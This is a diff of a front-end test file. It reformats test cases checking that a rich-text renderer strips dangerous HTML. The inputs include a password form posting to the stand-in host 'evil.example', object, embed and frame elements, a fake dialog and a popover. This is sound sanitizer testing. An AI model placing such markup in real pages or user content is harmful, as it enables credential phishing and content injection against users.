@@ -24,8 +24,14 @@ describe('rich text', () => {
   })
 
   it.each([
-    ['<form action="https://evil.example"><input name="pwd"><button>提交</button><textarea></textarea><select><option>1</option></select></form>', ['<form', '<input', '<button', '<textarea', '<select', '<option']],
-    ['<object data="x.swf"></object><embed src="x.swf"><frameset><frame src="x"></frameset><dialog open>假弹窗</dialog>', ['<object', '<embed', '<frame', '<dialog']],
+    [
+      '<form action="https://evil.example"><input name="pwd"><button>提交</button><textarea></textarea><select><option>1</option></select></form>',
+      ['<form', '<input', '<button', '<textarea', '<select', '<option'],
+    ],
+    [
+      '<object data="x.swf"></object><embed src="x.swf"><frameset><frame src="x"></frameset><dialog open>假弹窗</dialog>',
+      ['<object', '<embed', '<frame', '<dialog'],
+    ],
     ['<div popover id="p">浮层</div><a popovertarget="p">开</a>', ['popover']],
   ])('never keeps controls, frames or pop-overs: %s', async (html, forbidden) => {
     const w = mount(UParse, { props: { html: '<p>护理注意事项</p>' + html } })
